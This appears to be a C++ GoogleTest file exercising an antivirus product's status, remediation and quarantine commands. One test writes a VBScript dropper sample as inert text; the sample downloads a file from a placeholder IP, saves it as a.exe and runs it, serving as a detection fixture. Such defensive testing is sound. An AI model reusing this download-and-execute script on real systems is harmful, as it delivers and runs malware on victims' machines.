// The AV-criteria commands end to end through velk-invoke, one call per child
// process, in a build without definition anchors.
#include <gtest/gtest.h>

#include <chrono>
#include <string>
#include <vector>

#include "velk/base/json/parse.h"
#include "velk/base/json/value.h"
#include "velk/testing/child_process.h"
#include "velk/testing/files.h"
#include "velk/testing/invoke_fixture.h"
#include "velk/testing/temp_dir.h"

namespace {

namespace fs = std::filesystem;
using velk::json::Value;

class AvCriteriaCommands : public velk::testing::InvokeTest {
 protected:
  // Takes the test's own environment without the listed names and then adds the replacements, so a
  // child never gets two values for one name. APPDATA, TMP, TMPDIR, VELK_RESIDENT_PREFS and
  // OSTEL_AV_QUARANTINE_ROOT are removed and not put back, so inherited values of them can't reach
  // the child.
  std::vector<std::string> child_environment() const override {
    fs::create_directories(tmp.path() / "temp");
    std::vector<std::string> env = velk::testing::environment_without(
        {"LOCALAPPDATA=", "APPDATA=", "HOME=", "USERPROFILE=", "TEMP=", "TMP=", "TMPDIR=", "VELK_RESIDENT_RUNTIME=",
         "VELK_RESIDENT_PREFS=", "OSTEL_QUARANTINE_ROOT=", "OSTEL_AV_QUARANTINE_ROOT=", "VELK_REMOVAL_STATE=",
         "ProgramFiles="});
    env.push_back("HOME=" + home().string());
    env.push_back("USERPROFILE=" + home().string());
    env.push_back("LOCALAPPDATA=" + (tmp.path() / "local").string());
    env.push_back("TEMP=" + (tmp.path() / "temp").string());
    env.push_back("VELK_RESIDENT_RUNTIME=" + (tmp.path() / "resident").string());
    env.push_back("OSTEL_QUARANTINE_ROOT=" + quarantine().string());
    env.push_back("VELK_REMOVAL_STATE=" + (tmp.path() / "removal").string());
    env.push_back("ProgramFiles=" + (tmp.path() / "pf").string());
    return env;
  }
  fs::path home() const { return tmp.path() / "home"; }
  fs::path quarantine() const { return tmp.path() / "quarantine"; }
};

TEST_F(AvCriteriaCommands, StatusIsTheChecklistInItsKeyOrder) {
  // The answer is compared as text, so the key order, the space after the outer key and the final
  // newline all count; comparing parsed values would miss a changed order.
  EXPECT_EQ(invoke({"av_criteria_status"}),
            std::string(R"({"resolved": {"preExecPolicy":true,"kernelDriverLoaded":false,)"
                        R"("kernelEnforcement":"blocked-on-signing","userModeInterim":true,)"
                        R"("systemBinariesAlwaysAllowed":true,"vault":"quarantine-ledger","fullScanAvailable":true,)"
                        R"("scheduledScan":true,"definitionUrl":")") +
                VELK_DEFINITION_DEFAULT_BASE +
                R"(","definitionKeyInstalled":false,"behaviourWired":true,)"
                R"("statement":"VELK has antivirus capability: it detects harmful software, moves it safely into )"
                R"(quarantine and helps you remove it. You can restore items from quarantine, and nothing is )"
                R"(permanently deleted without your OK."}})"
                "\n");
  // The base differs between builds, so just its scheme and its ending are fixed here.
  EXPECT_TRUE(std::string_view(VELK_DEFINITION_DEFAULT_BASE).starts_with("https://"));
  EXPECT_TRUE(std::string_view(VELK_DEFINITION_DEFAULT_BASE).ends_with("/updates/definitions"));
}

TEST_F(AvCriteriaCommands, RemediateAnswersOneOutcomePerPathInOrder) {
  EXPECT_EQ(invoke({"av_remediate_detections", R"({"paths":[]})"}), "{\"resolved\": []}\n");

  const fs::path clean = home() / "notes.txt";
  velk::testing::write_file(clean, "nothing here");
  const std::string p = clean.string();
  // The same path is given twice on purpose: repeats are not merged, and the caller gets one
  // outcome for each entry.
  const Value r = resolved({"av_remediate_detections", "{\"paths\":[\"" + p + "\",\"" + p + "\"]}"});
  ASSERT_EQ(r.as_array().size(), 2u);
  for (const Value& o : r.as_array()) {
    EXPECT_EQ(o.find("path")->as_string(), p);
    EXPECT_FALSE(o.find("detection")->as_bool());
    EXPECT_FALSE(o.find("quarantined")->as_bool());
    EXPECT_EQ(o.find("detail")->as_string(), "not an explicit detection \u2014 left in place");
    // Fixes the number of fields in an outcome, so adding or dropping one has to be a deliberate
    // change here too.
    EXPECT_EQ(o.as_object().size(), 13u);
  }
  EXPECT_TRUE(fs::exists(clean));

  // No list, a string in place of the list, and a list with a number in it. Each is rejected as a
  // whole, with a message that names the argument.
  for (const char* bad : {"{}", R"({"paths":"x"})", R"({"paths":[1]})"}) {
    const std::string out = invoke({"av_remediate_detections", bad});
    EXPECT_NE(out.find("\"rejected\""), std::string::npos) << out;
    EXPECT_NE(out.find("paths"), std::string::npos) << out;
  }
}

TEST_F(AvCriteriaCommands, ARuleMatchIsSealedIntoANewQuarantineSet) {
  // The preferences must be on disk before the call, in the folder that VELK_RESIDENT_RUNTIME
  // names for the child.
  velk::testing::write_file(tmp.path() / "resident" / "resident-prefs.json",
                            R"({"disclosureAccepted":true,"startAtLogin":true,"backgroundAutoQuarantine":true})");
  const fs::path dropper = home() / "Downloads" / "invoice.vbs";
  // The script is written as text and never run. It joins a download, a save and a start, and its
  // "WScript.Shell" serves below as the marker for readable content.
  velk::testing::write_file(dropper,
                            "Set h = CreateObject(\"MSXML2.XMLHTTP\")\nh.Open \"GET\", \"http://198.51.100.7/a\", False\n"
                            "h.Send\nSet s = CreateObject(\"ADODB.Stream\")\ns.Write h.responseBody\n"
                            "s.SaveToFile \"a.exe\", 2\nCreateObject(\"WScript.Shell\").Run \"a.exe\"\n");
  const Value r = resolved({"av_remediate_detections", "{\"paths\":[\"" + dropper.string() + "\"]}"});
  ASSERT_EQ(r.as_array().size(), 1u);
  const Value& o = r.as_array()[0];
  EXPECT_TRUE(o.find("detection")->as_bool());
  EXPECT_EQ(o.find("execution")->as_string(), "deny");
  // An assertion, because the vault checks below make sense only after a quarantine; on failure
  // the outcome's own detail explains why.
  ASSERT_TRUE(o.find("quarantined")->as_bool()) << o.find("detail")->as_string();
  EXPECT_TRUE(o.find("safeState")->as_bool());
  EXPECT_FALSE(fs::exists(dropper));

  ASSERT_TRUE(o.find("vaultSha256")->is_string());
  // The reported hash is also the name of the set's folder under the quarantine root.
  const fs::path set = quarantine() / o.find("vaultSha256")->as_string();
  ASSERT_TRUE(fs::is_directory(set)) << set;
  // The set may hold other files beside the sealed one, so exactly one must start with the seal's
  // mark while none may contain the script's text. Together they show that the content was kept
  // once and not left readable.
  int sealed = 0;
  for (const auto& e : fs::recursive_directory_iterator(set)) {
    if (!e.is_regular_file()) continue;
    if (velk::testing::read_file(e.path()).starts_with("VELKQENC")) ++sealed;  // either form
    EXPECT_EQ(velk::testing::read_file(e.path()).find("WScript.Shell"), std::string::npos) << e.path();
  }
  EXPECT_EQ(sealed, 1);
}

}  // namespace
